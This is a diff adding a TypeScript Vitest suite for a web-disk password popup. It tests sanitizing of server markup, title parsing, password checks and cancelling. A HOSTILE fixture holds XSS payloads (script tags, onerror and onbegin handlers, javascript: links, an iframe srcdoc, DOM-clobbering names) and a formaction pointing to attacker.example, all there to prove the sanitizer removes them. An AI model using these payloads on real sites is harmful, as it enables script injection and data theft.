@@ -1,0 +1,375 @@
+import { describe, expect, it, vi } from 'vitest';
+import { popupMarkup as serverPopup } from '../../server/routes/protect';
+import { shownDialogs } from '../../test/support/dialogs';
+import { flush, reply } from '../../test/support/fakePlatform';
+import { diskScreen } from './actions.testkit';
+import {
+  chkPasswd,
+  closePopup,
+  openFilePassword,
+  openFolderPassword,
+  passwordBox,
+  popupTitle,
+  sanitizePopup,
+} from './password';
+
+/** The named fields a server's popup carries; confirm marked the new way, cancel the old way. */
+function popupMarkup(type: 'd' | 'f', targetName = '내 디스크 > 프로젝트 >  기밀 자료 '): string {
+  return `
+<form id="frmPwd" name="frmPwd" method="post" action="/mm/disk/popPassword.htm">
+  <h3 id="layerPopTitle">(title)</h3>
+  <input type="hidden" id="targetName" name="targetName" value="${targetName}">
+  <input type="hidden" id="idx" name="idx" value="42">
+  <input type="hidden" id="domain" name="domain" value="3">
+  <input type="hidden" id="type" name="type" value="${type}">
+  ${type === 'f' ? '<input type="hidden" id="filename" name="filename"><input type="hidden" id="ext" name="ext"><input type="hidden" id="dir_type" name="dir_type">' : ''}
+  <label for="target_pwd">비밀번호</label>
+  <input type="password" id="target_pwd" name="target_pwd">
+  <button type="button" data-action="chkPasswd">확인</button>
+  <a href="#" onclick="wde.closePopup(); return false;">취소</a>
+</form>`;
+}
+
+function popupPage(markup = popupMarkup('d')) {
+  const fake = diskScreen();
+  fake.server.on('POST', '/mm/disk/popPassword.htm', reply.text(markup));
+  const host = document.createElement('div');
+  document.body.append(host);
+  const popup = {
+    isOpen: false,
+    fill: (n: Node) => host.replaceChildren(n),
+    open: vi.fn(() => {
+      popup.isOpen = true;
+    }),
+    close: vi.fn(() => {
+      popup.isOpen = false;
+    }),
+  };
+  const oCurrObj = { idx: '42', domain: '3', _pwd: 'Y' };
+  const w = {
+    oCurrObj,
+    oPopup: popup,
+    view: { doc: document },
+    getPage: vi.fn(),
+    goPrev: vi.fn(),
+    downFile: vi.fn(),
+  };
+  return { ...fake, host, popup, w };
+}
+
+const box = () => passwordBox(document)!;
+const typePassword = (text: string) => {
+  box().querySelector<HTMLInputElement>('#target_pwd')!.value = text;
+};
+const press = (label: string) =>
+  Array.from(box().querySelectorAll<HTMLElement>('button, a'))
+    .find((b) => b.textContent === label)!
+    .click();
+
+describe('popup markup from the server', () => {
+  const HOSTILE = `
+<script>window.__pwned = 'script'</script>
+<img src="x" onerror="window.__pwned = 'img'">
+<a id="evil" href="javascript:window.__pwned='href'">link</a>
+<iframe srcdoc="&lt;script&gt;parent.__pwned=1&lt;/script&gt;"></iframe>
+<svg><animate onbegin="window.__pwned='svg'"></animate></svg>
+<style>body { display: none }</style>
+<div style="position:fixed" onmouseover="window.__pwned='div'">hover</div>
+<form name="domain"><input name="cookie"></form>
+<img name="domain" src="data:,">
+<button type="submit" formaction="https://attacker.example/">send</button>`;
+
+  it('runs nothing: no script, handler, javascript: address, frame, style or action survives', () => {
+    const frag = sanitizePopup(document, HOSTILE + popupMarkup('d'));
+    const host = document.createElement('div');
+    host.append(frag);
+    expect(host.querySelectorAll('script, iframe, style, animate, link, base, meta')).toHaveLength(0);
+    const attrs = Array.from(host.querySelectorAll('*')).flatMap((el) =>
+      Array.from(el.attributes).map((a) => `${a.name}=${a.value}`),
+    );
+    expect(attrs.filter((a) => /^on/i.test(a))).toEqual([]);
+    expect(attrs.filter((a) => /javascript:/i.test(a))).toEqual([]);
+    expect(attrs.filter((a) => /^(style|action|formaction)=/.test(a))).toEqual([]);
+    // Names shadowing document or form properties go, except the popup's own fields on its controls.
+    expect(host.querySelector('form[name="domain"], img[name="domain"], [name="cookie"]')).toBeNull();
+    expect(host.querySelector('#evil')?.textContent).toBe('link');
+  });
+
+  it('keeps the named fields the client reads, "domain" included', () => {
+    const host = document.createElement('div');
+    host.append(sanitizePopup(document, popupMarkup('f')));
+    const ids = Array.from(host.querySelectorAll('[id]')).map((el) => el.id);
+    expect(ids).toEqual(
+      expect.arrayContaining([
+        'layerPopTitle',
+        'targetName',
+        'idx',
+        'domain',
+        'type',
+        'filename',
+        'ext',
+        'dir_type',
+        'target_pwd',
+      ]),
+    );
+    expect(host.querySelector<HTMLInputElement>('#domain')?.value).toBe('3');
+    expect(host.querySelector<HTMLInputElement>('input[name="domain"]')).not.toBeNull();
+  });
+
+  it('marks the confirm and cancel controls whether by data-action or by an old inline handler', () => {
+    const host = document.createElement('div');
+    host.append(
+      sanitizePopup(
+        document,
+        `<div><span data-action="closePopup">x</span><input type="button" onclick="javascript:wde.chkPasswd()" value="ok">
+         <a onClick="closePopup()">no</a><b data-act-action="chkPasswd">forged</b><i onclick="chkPasswdX()">near miss</i></div>`,
+      ),
+    );
+    const marked = Array.from(host.querySelectorAll('[data-act-action]')).map(
+      (el) => `${el.tagName.toLowerCase()}:${el.getAttribute('data-act-action')}`,
+    );
+    expect(marked).toEqual(['span:closePopup', 'input:chkPasswd', 'a:closePopup']);
+  });
+
+  it.each([
+    { name: 'several segments', input: '내 디스크 > 프로젝트 >  기밀 자료 ', expected: '기밀 자료' },
+    { name: 'no separator', input: '  공유 폴더 ', expected: '공유 폴더' },
+    { name: 'trailing separator', input: 'A > B >', expected: '' },
+    { name: 'empty', input: '', expected: '' },
+    { name: 'the last ">" counts, even inside markup', input: 'A > <b>x</b>', expected: '' },
+    { name: 'non-ASCII and "<" kept as they are', input: '문서 > 기밀<2024', expected: '기밀<2024' },
+  ])('title from targetName: $name', ({ input, expected }) => {
+    expect(popupTitle(input)).toBe(expected);
+  });
+});
+
+describe("the reference server's popup", () => {
+  it.each([
+    { name: 'folder', kind: 'd' as const, path: '/pm/disk/chkSharePwd.htm' },
+    { name: 'file', kind: 'f' as const, path: '/pm/disk/chkFilePwd.htm' },
+  ])('a $name popup keeps its fields, "domain" included, and its controls work', async ({ kind, path }) => {
+    const item = { kind, idx: 57, domain: 2, name: '기밀.hwp', ext: 'hwp', dtype: '1' };
+    const { s, w, server } = popupPage(serverPopup(item as never, '내 디스크 > 기밀'));
+    server.on('POST', path, reply.json({ CHKRES: 'SUCC' }));
+    if (kind === 'd') await openFolderPassword(s, w, '57', '2');
+    else
+      await openFilePassword(s, w, {
+        idx: '57',
+        domain: '2',
+        filename: '기밀.hwp',
+        ext: 'hwp',
+        dir_type: '1',
+      });
+    expect(box().querySelector('#layerPopTitle')?.textContent).toBe('기밀');
+    expect(box().querySelector<HTMLInputElement>('#domain')?.value).toBe('2');
+    typePassword('pw');
+    press('확인');
+    await flush();
+    expect(Object.fromEntries(server.to(path)[0]!.form)).toEqual({
+      pass: 'pw',
+      idx: '57',
+      domain: '2',
+      ZAM_WHERE: 'app',
+    });
+    if (kind === 'd') expect(w.getPage).toHaveBeenCalledWith('refresh');
+    else expect(w.downFile).toHaveBeenCalledWith('57', '2', '기밀.hwp', 'hwp', '1', 'N');
+  });
+});
+
+describe('opening the popup', () => {
+  it('a folder popup asks with plain fields, writes its title as text and opens', async () => {
+    const { s, w, server, popup } = popupPage(popupMarkup('d', 'A > <img src=x onerror=alert(1)'));
+    expect(await openFolderPassword(s, w, '42', '3')).toBe(true);
+    const sent = server.to('/mm/disk/popPassword.htm')[0]!;
+    expect(Object.fromEntries(sent.form)).toEqual({ idx: '42', domain: '3', type: 'd', ZAM_WHERE: 'app' });
+    expect(popup.open).toHaveBeenCalledTimes(1);
+    expect(box().querySelector('#layerPopTitle')?.textContent).toBe('<img src=x onerror=alert(1)');
+    expect(box().querySelector('#layerPopTitle img')).toBeNull();
+  });
+
+  it('a file popup carries the file name, extension and folder type of its row', async () => {
+    const { s, w } = popupPage(popupMarkup('f'));
+    await openFilePassword(s, w, {
+      idx: '42',
+      domain: '3',
+      filename: '계약서.pdf',
+      ext: 'pdf',
+      dir_type: '2',
+    });
+    const v = (id: string) => box().querySelector<HTMLInputElement>(`#${id}`)?.value;
+    expect([v('filename'), v('ext'), v('dir_type')]).toEqual(['계약서.pdf', 'pdf', '2']);
+    expect(w.downFile).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    { name: 'empty markup', answer: reply.text('  \n ') },
+    {
+      name: 'markup without a password field',
+      answer: reply.text('<button data-action="chkPasswd">확인</button>'),
+    },
+    {
+      name: 'markup whose only confirm control was a script',
+      answer: reply.text('<input id="target_pwd"><script>chkPasswd()</script>'),
+    },
+    { name: 'a failed request', answer: reply.status(500) },
+    { name: 'no answer', answer: reply.noAnswer() },
+  ])('stays closed on $name', async ({ answer }) => {
+    const { s, w, server, popup } = popupPage();
+    server.on('POST', '/mm/disk/popPassword.htm', answer);
+    expect(await openFolderPassword(s, w, '42', '3')).toBe(false);
+    expect(popup.open).not.toHaveBeenCalled();
+    expect(passwordBox(document)).toBeNull();
+  });
+});
+
+describe('checking the password', () => {
+  it('an empty password asks for one and sends nothing', async () => {
+    const { s, w, server } = popupPage();
+    await openFolderPassword(s, w, '42', '3');
+    press('확인');
+    await flush();
+    expect(shownDialogs().map((d) => d.message)).toEqual(['비밀번호를 입력하세요.']);
+    expect(server.to('/pm/disk/chkSharePwd.htm')).toHaveLength(0);
+  });
+
+  it.each([
+    {
+      name: 'wrong password',
+      type: 'd' as const,
+      answer: reply.json({ CHKRES: 'FAIL', RESCODE: 'E04' }),
+      reason: '비밀번호가 틀립니다.',
+    },
+    {
+      name: 'no password set',
+      type: 'f' as const,
+      answer: reply.json({ CHKRES: 'FAIL', RESCODE: 'E03' }),
+      reason: '비밀번호가 설정되지 않았습니다.',
+    },
+    {
+      name: 'other folder reason',
+      type: 'd' as const,
+      answer: reply.json({ CHKRES: 'FAIL', RESCODE: 'E99' }),
+      reason: '폴더 정보가 올바르지 않습니다. 다시 확인하세요.',
+    },
+    {
+      name: 'other file reason',
+      type: 'f' as const,
+      answer: reply.json({ CHKRES: 'FAIL' }),
+      reason: '파일 정보가 올바르지 않습니다. 다시 확인하세요.',
+    },
+    { name: 'failed request', type: 'd' as const, answer: reply.status(500), reason: '' },
+    { name: 'unreadable reply', type: 'f' as const, answer: reply.unreadable(), reason: '' },
+    { name: 'unknown CHKRES', type: 'd' as const, answer: reply.json({ CHKRES: 'succ' }), reason: '' },
+  ])('$name: the notice gives the reason and the popup stays open', async ({ type, answer, reason }) => {
+    const { s, w, server, popup } = popupPage(popupMarkup(type));
+    const path = type === 'd' ? '/pm/disk/chkSharePwd.htm' : '/pm/disk/chkFilePwd.htm';
+    server.on('POST', path, answer);
+    await (type === 'd'
+      ? openFolderPassword(s, w, '42', '3')
+      : openFilePassword(s, w, {
+          idx: '42',
+          domain: '3',
+          filename: 'a.pdf',
+          ext: 'pdf',
+          dir_type: '1',
+        }));
+    typePassword('secret');
+    press('확인');
+    await flush();
+    const sent = server.to(path)[0]!;
+    expect([sent.form.get('pass'), sent.form.get('idx'), sent.form.get('domain')]).toEqual([
+      'secret',
+      '42',
+      '3',
+    ]);
+    expect(shownDialogs().map((d) => d.message)).toEqual([`비밀번호 확인 실패\n${reason}`]);
+    expect(popup.close).not.toHaveBeenCalled();
+    expect(box().querySelector<HTMLInputElement>('#target_pwd')?.value).toBe('secret');
+    expect(w.getPage).not.toHaveBeenCalled();
+    expect(w.downFile).not.toHaveBeenCalled();
+  });
+
+  it('a right folder password closes the popup, clears the flag of the current item and refreshes', async () => {
+    const { s, w, server, popup } = popupPage();
+    server.on('POST', '/pm/disk/chkSharePwd.htm', reply.json({ CHKRES: 'SUCC' }));
+    await openFolderPassword(s, w, '42', '3');
+    typePassword('right');
+    press('확인');
+    await flush();
+    expect(popup.close).toHaveBeenCalled();
+    expect(w.oCurrObj._pwd).toBe('N');
+    expect(w.getPage).toHaveBeenCalledWith('refresh');
+    expect(document.body.querySelector('#target_pwd')).toBeNull();
+  });
+
+  it('a right file password closes the popup and downloads the file of its row', async () => {
+    const { s, w, server, popup } = popupPage(popupMarkup('f'));
+    server.on('POST', '/pm/disk/chkFilePwd.htm', reply.json({ CHKRES: 'SUCC' }));
+    await openFilePassword(s, w, {
+      idx: '42',
+      domain: '3',
+      filename: '계약서.pdf',
+      ext: 'pdf',
+      dir_type: '2',
+    });
+    typePassword('right');
+    press('확인');
+    await flush();
+    expect(popup.close).toHaveBeenCalled();
+    expect(w.downFile).toHaveBeenCalledWith('42', '3', '계약서.pdf', 'pdf', '2', 'N');
+    expect(w.getPage).not.toHaveBeenCalled();
+  });
+
+  it('Enter in the password field confirms; the form is never submitted', async () => {
+    const { s, w, server } = popupPage();
+    server.on('POST', '/pm/disk/chkSharePwd.htm', reply.json({ CHKRES: 'FAIL', RESCODE: 'E04' }));
+    await openFolderPassword(s, w, '42', '3');
+    typePassword('x');
+    const enter = new KeyboardEvent('keydown', { key: 'Enter', cancelable: true });
+    box().querySelector('#target_pwd')!.dispatchEvent(enter);
+    await flush();
+    expect(enter.defaultPrevented).toBe(true);
+    expect(server.to('/pm/disk/chkSharePwd.htm')).toHaveLength(1);
+    const submit = new Event('submit', { cancelable: true });
+    box().querySelector('form')!.dispatchEvent(submit);
+    await flush();
+    expect(submit.defaultPrevented).toBe(true);
+    expect(server.to('/pm/disk/chkSharePwd.htm')).toHaveLength(1);
+  });
+
+  it('a failed connection check sends nothing and leaves the popup open', async () => {
+    const { s, w, server, popup, state } = popupPage();
+    await openFolderPassword(s, w, '42', '3');
+    typePassword('x');
+    state.connection = 'none';
+    await chkPasswd(s, w, box());
+    await closePopup(s, w, box());
+    expect(server.to('/pm/disk/chkSharePwd.htm')).toHaveLength(0);
+    expect(popup.close).not.toHaveBeenCalled();
+    expect(w.goPrev).not.toHaveBeenCalled();
+  });
+});
+
+describe('cancelling', () => {
+  it('a popup whose markup has no cancel control gets ours', async () => {
+    const { s, w, popup } = popupPage(popupMarkup('d').replace(/<a [^>]*>취소<\/a>/, ''));
+    await openFolderPassword(s, w, '42', '3');
+    press('취소');
+    await flush();
+    expect(popup.close).toHaveBeenCalledTimes(1);
+    expect(w.goPrev).toHaveBeenCalledTimes(1);
+  });
+
+  it.each([
+    { name: 'a folder popup goes back', type: 'd' as const, back: 1 },
+    { name: 'a file popup leaves the list', type: 'f' as const, back: 0 },
+  ])('$name', async ({ type, back }) => {
+    const { s, w, popup } = popupPage(popupMarkup(type));
+    await openFolderPassword(s, w, '42', '3');
+    press('취소');
+    await flush();
+    expect(popup.close).toHaveBeenCalledTimes(1);
+    expect(w.goPrev).toHaveBeenCalledTimes(back);
+    expect(passwordBox(document)).toBeNull();
+  });
+});
